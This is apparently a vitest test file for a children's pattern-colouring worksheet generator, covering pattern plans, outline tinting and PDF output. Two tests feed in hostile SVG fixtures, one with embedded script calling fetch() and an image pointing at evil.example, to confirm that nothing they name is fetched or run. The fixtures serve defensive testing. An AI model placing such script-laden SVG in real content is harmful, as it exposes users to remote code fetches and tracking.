import { execFile, execFileSync } from "node:child_process";
import { promisify } from "node:util";
import { existsSync, mkdtempSync, readFileSync, rmSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { fileURLToPath } from "node:url";
import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from "vitest";
import { generateSheet } from "../../framework/document";
import { provideCjkFontBytes, resetCjkFontSlot } from "../../framework/fonts";
import { cjkFontBytesForTests, makePng, readPdf } from "../../framework/nodeSupport";
import { flashcardImageUrl, setImageFetch } from "../../framework/pictures";
import { resetPack, servePack } from "./craftTestSupport";
import { outlineFromColour, outlineSvgUrl, renderSvgPixels, tintOutline } from "./outlines";
import {
  allPatternImageKeys,
  generatePatternColoringPdf,
  normalizePatternParams,
  patternColoringDefaults,
  patternPageCount,
  planPatternPage,
} from "./patternColoring";
import { patternColoringTopics, patternPalette } from "./patternColoringData";
import { decodePng, pictureToPixels, type RgbaImage } from "./pixels";

const run = promisify(execFile);
const p = (patch: Partial<typeof patternColoringDefaults>) => ({ ...patternColoringDefaults, ...patch });

function tintShare(img: RgbaImage, hex: string): number {
  const n = parseInt(hex.slice(1), 16);
  const [r, g, b] = [(n >> 16) & 255, (n >> 8) & 255, n & 255];
  let hits = 0;
  for (let i = 0; i < img.width * img.height; i++) {
    const o = i * 4;
    if (img.data[o] === r && img.data[o + 1] === g && img.data[o + 2] === b && img.data[o + 3]! > 0) hits++;
  }
  return hits / (img.width * img.height);
}

function opaqueShare(img: RgbaImage): number {
  let n = 0;
  for (let i = 0; i < img.width * img.height; i++) if (img.data[i * 4 + 3]! >= 64) n++;
  return n / (img.width * img.height);
}

const ringOutline = (open: boolean) =>
  decodePng(
    makePng(40, 40, (x, y) => {
      const d = Math.hypot(x - 20, y - 20);
      const onRing = Math.abs(d - 12) < 1.2 && !(open && x > 28 && Math.abs(y - 20) < 4);
      return onRing ? [0, 0, 0, 255] : [0, 0, 0, 0];
    }),
  );
const disc = decodePng(makePng(40, 40, (x, y) => (Math.hypot(x - 20, y - 20) < 12.5 ? [200, 50, 50, 255] : [0, 0, 0, 0])));

describe("pattern plan", () => {
  it.each([
    ["AB", 4, 8, 4],
    ["AABB", 4, 16, 8],
    ["ABC", 6, 18, 12],
  ] as const)("%s over %i cycles: %i slots, %i printed coloured", (patternType, cycles, total, filled) => {
    const { rows } = planPatternPage(p({ patternType, cycles }), 0);
    for (const row of rows) {
      expect(row.slots).toHaveLength(total);
      expect(row.filledCount).toBe(filled);
      expect(new Set(row.colors).size).toBe(row.colors.length);
      for (const c of row.colors) expect(patternPalette).toContain(c);
    }
  });

  it("caps the random mix at the smallest pool, whatever the stored count", () => {
    expect(patternPageCount(p({ rows: 6, count: 9 }))).toBe(2);
    expect(normalizePatternParams({ rows: 7, cycles: 2, patternType: "ABAB", topic: "x", count: 0 } as never)).toMatchObject({
      rows: 5,
      cycles: 5,
      patternType: "AB",
      topic: "random",
      count: 1,
    });
    expect(allPatternImageKeys()).toContain("tambourine");
  });
});

describe("tinting", () => {
  it("fills a closed outline inside and leaves the outside clear", () => {
    const t = tintOutline(ringOutline(false), "#27AE60", null);
    expect(tintShare(t.image, "#27AE60")).toBeGreaterThan(0.2);
    expect(t.image.data[3]).toBe(0);
    expect(t.silhouetteStyle).toBe(false);
  });

  it("takes the area from the colour picture's silhouette when the outline does not close", () => {
    const open = ringOutline(true);
    const centre = (20 * 40 + 20) * 4;
    const alone = tintOutline(open, "#3498DB", null).image; // the flood ran inside: only the ink is tinted
    expect(alone.data[centre + 3]).toBe(0);
    const withSilhouette = tintOutline(open, "#3498DB", disc).image;
    expect([...withSilhouette.data.subarray(centre, centre + 4)]).toEqual([0x34, 0x98, 0xdb, 255]);
    expect(tintShare(withSilhouette, "#3498DB")).toBeGreaterThan(0.2);
  });

  it("tints a filled silhouette drawing as a whole", () => {
    const blob = decodePng(makePng(20, 20, (x, y) => (x > 1 && x < 18 && y > 1 && y < 18 ? [0, 0, 0, 255] : [0, 0, 0, 0])));
    const t = tintOutline(blob, "#E74C3C", null);
    expect(t.silhouetteStyle).toBe(true);
    expect(tintShare(t.image, "#E74C3C")).toBeGreaterThan(0.6);
  });

  const pack = fileURLToPath(new URL("../../../build/content/", import.meta.url));
  const hasRsvg = (() => {
    try {
      execFileSync("rsvg-convert", ["--version"]);
      return true;
    } catch {
      return false;
    }
  })();
  const poolKeys = [...new Set(patternColoringTopics.flatMap((t) => t.pool))];
  const colourOf = (key: string) => {
    const url = flashcardImageUrl(key);
    const file = url && pack + new URL(url).pathname.slice(1);
    return file && existsSync(file) ? pictureToPixels(new Uint8Array(readFileSync(file))) : null;
  };

  it.skipIf(!existsSync(pack))("traced outlines of every pool picture tint to something other than the plain outline", () => {
    for (const key of poolKeys) {
      const colour = colourOf(key);
      if (!colour) continue; // the pack has no picture: the slot stays empty
      const outline = outlineFromColour(colour);
      const tinted = tintOutline(outline, "#9B59B6", colour).image;
      expect(tintShare(tinted, "#9B59B6") / opaqueShare(colour), key).toBeGreaterThan(0.2);
      expect(tintShare(outline, "#9B59B6")).toBe(0);
    }
  });

  it.skipIf(!existsSync(pack) || !hasRsvg)(
    "the host's outline drawings of every pool picture tint visibly",
    async () => {
      const dir = mkdtempSync(join(tmpdir(), "outline-"));
      try {
        const keys = poolKeys.filter((k) => outlineSvgUrl(k));
        // rasterised a few at a time, as the page would render them
        for (let i = 0; i < keys.length; i += 8) {
          await Promise.all(
            keys.slice(i, i + 8).map(async (key) => {
              const svg = pack + new URL(outlineSvgUrl(key)!).pathname.slice(1);
              const png = join(dir, `${key}.png`);
              await run("rsvg-convert", ["-w", "256", "-h", "256", "-o", png, svg]);
              const outline = decodePng(new Uint8Array(readFileSync(png)));
              const tinted = tintOutline(outline, "#E91E63", colourOf(key)).image;
              const c = colourOf(key);
              expect(tintShare(tinted, "#E91E63") / (c ? opaqueShare(c) : 0.5), key).toBeGreaterThan(0.2);
            }),
          );
        }
      } finally {
        rmSync(dir, { recursive: true, force: true });
      }
    },
    120_000,
  );
});

describe("outline drawings from the host", () => {
  afterEach(() => vi.unstubAllGlobals());

  it("are decoded as images from a Blob and never reach the document", async () => {
    const seen: { type?: string; src?: string } = {};
    class FakeImage {
      src = "";
      decoding = "";
      constructor(public width: number, public height: number) {}
      decode() {
        seen.src = this.src;
        return Promise.reject(new Error("not rendered here"));
      }
    }
    vi.stubGlobal("Image", FakeImage);
    const create = vi.spyOn(URL, "createObjectURL").mockImplementation((blob) => {
      seen.type = (blob as Blob).type;
      return "blob:test/1";
    });
    const revoke = vi.spyOn(URL, "revokeObjectURL").mockImplementation(() => {});
    const svg = new TextEncoder().encode('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("/x")</script></svg>');
    expect(await renderSvgPixels(svg)).toBeNull();
    expect(seen).toEqual({ type: "image/svg+xml", src: "blob:test/1" });
    expect(revoke).toHaveBeenCalledWith("blob:test/1");
    create.mockRestore();
    revoke.mockRestore();
  });
});

describe("pattern document", () => {
  const colour = makePng(32, 32, (x, y) => (Math.hypot(x - 16, y - 16) < 12 ? [240, 200, 40, 255] : [0, 0, 0, 0]));
  const hostile =
    '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="72" height="72">' +
    '<script>fetch("http://evil.example/run")</script><image href="http://evil.example/pic.png" width="72" height="72"/>' +
    '<circle cx="36" cy="36" r="30" fill="none" stroke="#000" stroke-width="2"/></svg>';
  const fake = servePack((path) => (path.endsWith(".svg") ? hostile : colour));
  beforeAll(() => provideCjkFontBytes(cjkFontBytesForTests()));
  afterAll(() => {
    resetCjkFontSlot();
    setImageFetch(null);
  });

  it("fetches nothing an SVG names, and draws every slot in the answer version", async () => {
    resetPack(fake);
    const params = p({ topic: "insects", rows: 4, cycles: 4, count: 1, withAnswer: true });
    const { bytes, missingPictures } = await generateSheet(generatePatternColoringPdf, params);
    expect(fake.fetched.some((u) => u.includes("evil"))).toBe(false);
    expect(fake.fetched.some((u) => u.endsWith(".svg"))).toBe(true);
    expect(missingPictures).toEqual([]);
    const [page] = await readPdf(bytes);
    expect(page!.text).toContain("答案版（完整规律已涂色）");
    expect(page!.text).toContain("规律：AB · AB · AB");
  });
});
